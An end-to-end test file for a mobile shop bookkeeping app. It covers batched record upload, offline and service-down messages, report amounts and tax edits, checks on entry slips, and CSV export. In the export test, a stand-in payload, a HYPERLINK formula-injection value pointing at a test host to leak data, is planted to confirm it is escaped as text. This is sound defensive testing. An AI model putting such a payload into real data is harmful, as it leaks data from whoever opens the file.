// A shop's week as a trader keeps it at 390×844: every record sent in one press, amounts read as the
// totals read, edits that keep the tax they show, slips caught, an export a spreadsheet reads as text.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import path from 'node:path';
import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import type { Page } from 'playwright-core';
import { parse } from 'csv-parse/sync';
import {
  chooseMenu,
  closeNotices,
  noticesSeen,
  openPhone,
  pageSql,
  registerOwner,
  serviceRows,
  startStack,
  typeInto,
  waitForNotice,
  type Stack,
} from './harness';
import { Msg } from '../protocol/layouts';
import { recordRequest } from '../protocol/message';

const ARTIFACTS = fileURLToPath(new URL('./artifacts/', import.meta.url));

let stack: Stack;
beforeAll(async () => {
  stack = await startStack({ variant: 'tallimo', env: { TZ: 'UTC' } });
});
afterAll(async () => {
  await stack?.close();
});

/** date, total, item, unit, user: one unsent row of each kind, as Save would have stored it. */
const SALE =
  "INSERT INTO qelvorMarketing (sellinDate, quantitySold, totalSalePrice, customerID, ProductName, UnitsName, customerName, txtTax, taxAmount, sentToServer, accountName) VALUES (?1, 1, ?2, '1', ?3, ?4, ?5, 16, 0.41, 0, lower(?5))";
const PURCHASE =
  "INSERT INTO qelvorInputs (inputDate, quantityBought, totalPurchasePrice, supplierName, ProductName, UnitsName, customerName, txtTax, taxAmount, sentToServer, accountName) VALUES (?1, 1, ?2, '1', ?3, ?4, ?5, 16, 0.69, 0, lower(?5))";

const unsent = async (page: Page) =>
  (
    await pageSql(
      page,
      'SELECT (SELECT count(*) FROM qelvorMarketing WHERE sentToServer = 0) + (SELECT count(*) FROM qelvorInputs WHERE sentToServer = 0) AS n',
    )
  )[0]!.n;

/** One entry on the recording screen, typed key by key as a trader does. */
async function record(page: Page, kind: 'Sold' | 'Bought', item: string, quantity: string, each: string): Promise<void> {
  await page.check(kind === 'Sold' ? '#radioBtnActionSold' : '#radioBtnActionBought');
  await page.fill('#txtItemName', item);
  await typeInto(page, 'txtQuantity', quantity);
  await typeInto(page, 'txtEach', each);
  await page.fill('#txtUnits', 'kg');
  await page.click('#lblSave');
}

const saved = async (page: Page) => (await noticesSeen(page, 'success')).filter((n) => n === 'saved').length;

describe('one press of UploadToCloud', () => {
  it('sends 48 unsent sales and 3 purchases in batches of 40, each batch told, and leaves none unsent', async () => {
    const phone = await openPhone(stack.baseURL);
    const { page } = phone;
    try {
      await registerOwner(page, 'duka48');
      for (let i = 1; i <= 48; i++) await pageSql(page, SALE, ['2026-12-0' + ((i % 9) + 1), 3 + i / 100, `Sale${i}`, 'kg', 'duka48']);
      for (let i = 1; i <= 3; i++) await pageSql(page, PURCHASE, ['2026-12-10', 5, `Buy${i}`, 'bag', 'duka48']);
      expect(await unsent(page)).toBe(51);

      await page.click('#btnUploadToCloud');
      await waitForNotice(page, 'Saved inputs.', 'success');
      expect(await unsent(page)).toBe(0);
      const held = serviceRows(stack, 'SELECT kind, count(*) AS n FROM records GROUP BY kind ORDER BY kind DESC');
      expect(held).toEqual([
        { kind: 'Sold', n: 48 },
        { kind: 'Bought', n: 3 },
      ]);
      expect((await noticesSeen(page, 'info')).filter((n) => n.startsWith('Sending details'))).toEqual([
        'Sending details 1 - 40',
        'Sending details 41 - 48',
        'Sending details 1 - 3',
      ]);
      expect(await noticesSeen(page, 'error')).toEqual([]);
      await page.screenshot({ path: path.join(ARTIFACTS, 'upload-48-and-3.png') });
    } finally {
      await phone.close();
    }
  });

  it('with no network says so, and with the service stopped under an online phone says the service did not answer; nothing is marked', async () => {
    const own = await startStack({ variant: 'tallimo' });
    const phone = await openPhone(own.baseURL);
    const { page } = phone;
    let closed = false;
    try {
      await registerOwner(page, 'duka_down');
      await closeNotices(page);
      await record(page, 'Sold', 'Maize', '2', '50');
      await expect.poll(() => saved(page)).toBe(1);

      await phone.context.setOffline(true);
      await page.click('#btnUploadToCloud');
      await waitForNotice(page, 'Check internet connection and try again', 'error');
      expect((await noticesSeen(page, 'error')).at(-1)).toMatch(
        /^Check internet connection and try again Sent: 0\. Still waiting to be sent: 1\./,
      );
      await phone.context.setOffline(false);
      await closeNotices(page);

      await own.service.close();
      closed = true;
      await page.click('#btnUploadToCloud');
      await waitForNotice(page, 'The record service did not answer', 'error');
      expect((await noticesSeen(page, 'error')).at(-1)).toMatch(
        /^The record service did not answer, so nothing was marked as sent\. Please try again later\. Sent: 0\. Still waiting to be sent: 1\./,
      );
      expect(await noticesSeen(page, 'success')).not.toContain('Saved sold.');
      expect(await unsent(page)).toBe(1);
      await page.screenshot({ path: path.join(ARTIFACTS, 'upload-service-stopped.png') });
    } finally {
      await phone.close();
      if (!closed) await own.service.close();
      await own.close().catch(() => {});
    }
  });
});

describe('the local report and its edits', () => {
  it('shows amounts as the totals do, a loss once as a loss, and an edit stores the tax the form shows', async () => {
    const phone = await openPhone(stack.baseURL);
    const { page } = phone;
    try {
      await registerOwner(page, 'duka_edit');
      await closeNotices(page);
      // 96.60 each at 16 %: total 112.06, tax 15.46
      await record(page, 'Sold', 'Maize', '1', '96.60');
      await expect.poll(() => saved(page)).toBe(1);
      await pageSql(page, SALE, ['2026-12-02', 1450.58, 'Beans', 'kg', 'duka_edit']);
      await pageSql(page, SALE, ['2026-12-03', 4, 'Salt', 'kg', 'duka_edit']);
      await pageSql(page, PURCHASE, ['2026-12-04', 2396.66, 'Stock', 'bag', 'duka_edit']);
      expect(await pageSql(page, "SELECT totalSalePrice, taxAmount FROM qelvorMarketing WHERE ProductName = 'Maize'")).toEqual([
        { totalSalePrice: 112.06, taxAmount: 15.46 },
      ]);

      await closeNotices(page);
      await chooseMenu(page, 'reportsNav', 'liLocalReportID');
      await page.locator('#divReportTotals').waitFor({ state: 'visible' });
      const amounts = (body: string) => page.$$eval(`#${body} tr td[id^="price"]`, (tds) => tds.map((td) => td.textContent));
      expect(await amounts('salesReportBody')).toEqual(['112.06', '1,450.58', '4.00', '1,566.64']);
      expect(await amounts('expensesReportBody')).toEqual(['2,396.66', '2,396.66']);
      const totals = await page.$$eval('#divReportTotals button', (bs) => bs.map((b) => b.textContent?.replace(/\s+/g, ' ').trim()));
      expect(totals).toEqual(['Sales 1,566.64', 'Expenses 2,396.66', 'Loss 830.02']);
      await page.screenshot({ path: path.join(ARTIFACTS, 'local-report-amounts.png') });

      const maize = page.locator('#salesReportBody tr', { has: page.locator('td', { hasText: /^Maize$/ }) });
      await maize.locator('button[aria-label="Edit"]').click();
      await page.locator('#saveEditTransaction').waitFor({ state: 'visible' });
      await typeInto(page, 'txtKsh', '100');
      expect([await page.inputValue('#txtTotalTax'), await page.inputValue('#txtEach')]).toEqual(['13.79', '86.21']);
      await page.screenshot({ path: path.join(ARTIFACTS, 'edit-shows-13.79.png') });
      await page.click('#btnSaveEditTransaction');
      await waitForNotice(page, 'Maize data edited!', 'success');
      expect(await pageSql(page, "SELECT totalSalePrice, taxAmount FROM qelvorMarketing WHERE ProductName = 'Maize'")).toEqual([
        { totalSalePrice: 100, taxAmount: 13.79 },
      ]);
    } finally {
      await phone.close();
    }
  });
});

describe('a slip of the thumb', () => {
  it('1 × 99,999,999,999 is asked about before it is stored, and a quantity of 0 is refused naming the box', async () => {
    const phone = await openPhone(stack.baseURL);
    const { page } = phone;
    const asked: string[] = [];
    let answer = false;
    page.on('dialog', (d) => {
      asked.push(d.message());
      void (answer ? d.accept() : d.dismiss());
    });
    try {
      await registerOwner(page, 'duka_slip');
      await closeNotices(page);
      await record(page, 'Sold', 'Sugar', '1', '99999999999');
      await expect.poll(() => asked.length).toBe(1);
      expect(asked[0]).toBe('This record comes to 115,999,999,998.84, far more than one entry usually holds. Save it as it is?');
      expect(await pageSql(page, 'SELECT count(*) AS n FROM qelvorMarketing')).toEqual([{ n: 0 }]);
      // the entry stays for the user to correct
      expect(await page.inputValue('#txtKsh')).toBe('115999999998.84');

      answer = true;
      await page.check('#radioBtnActionSold');
      await page.click('#lblSave');
      await expect.poll(() => saved(page)).toBe(1);
      expect(asked).toHaveLength(2);
      expect(await pageSql(page, 'SELECT totalSalePrice FROM qelvorMarketing')).toEqual([{ totalSalePrice: 115999999998.84 }]);

      await record(page, 'Sold', 'Salt', '0', '20');
      await waitForNotice(page, 'Quantity: enter a number above 0', 'warning');
      expect(await page.evaluate(() => document.activeElement?.id)).toBe('txtQuantity');
      await page.screenshot({ path: path.join(ARTIFACTS, 'slip-quantity-0.png') });
      expect(await pageSql(page, 'SELECT count(*) AS n FROM qelvorMarketing')).toEqual([{ n: 1 }]);
      expect(asked).toHaveLength(2);
    } finally {
      await phone.close();
    }
  });
});

describe('the export', () => {
  it('writes a formula-looking cell so that a strict CSV reader reads it as text, and ends the file with a line end', async () => {
    const phone = await openPhone(stack.baseURL);
    const { page } = phone;
    const files: Array<{ name: string; text: string }> = [];
    page.on('download', async (d) => {
      const file = await d.path();
      files.push({ name: d.suggestedFilename(), text: readFileSync(file, 'utf8') });
    });
    try {
      await registerOwner(page, 'duka_csv');
      const [{ userKey }] = (await pageSql(page, 'SELECT userKey FROM tblUserKey')) as [{ userKey: string }];
      // An older phone of the account uploads an item name no recording screen of ours would let through.
      const evil = '=HYPERLINK("http://x.test/?leak","Maize")';
      const row = {
        date: '2026-12-05',
        item: evil,
        quantity: '1',
        unit: 'kg',
        total: '-830.02',
        customerName: 'duka_csv',
        kind: 'sold',
        userKey,
        taxAmount: '0',
        taxRate: '0',
        rowKey: '1',
      };
      const { url, init } = recordRequest(stack.baseURL, 'kesiro', Msg.recordRow.build(row));
      expect(await (await fetch(url, init)).text()).toContain('>1</string>');

      await closeNotices(page);
      await chooseMenu(page, 'reportsNav', 'createReportLink');
      await page.selectOption('#selectReportPeriod', '4');
      await page.fill('#startDate', '2026-12-01');
      await page.fill('#endDate', '2026-12-31');
      await page.click('#btnGetGetCSVReport');
      await expect.poll(() => files.some((f) => f.name === 'Sales_duka_csv.csv')).toBe(true);
      const text = files.find((f) => f.name === 'Sales_duka_csv.csv')!.text;
      expect(text.endsWith('\n')).toBe(true);
      const rows = parse(text, { columns: true, relax_quotes: false, relax_column_count: false }) as Record<string, string>[];
      expect(rows).toEqual([{ Date: '2026-12-05', Quantity: '1 kg', Ksh: '-830.02', ItemName: `'${evil}`, User: 'duka_csv' }]);
    } finally {
      await phone.close();
    }
  });
});
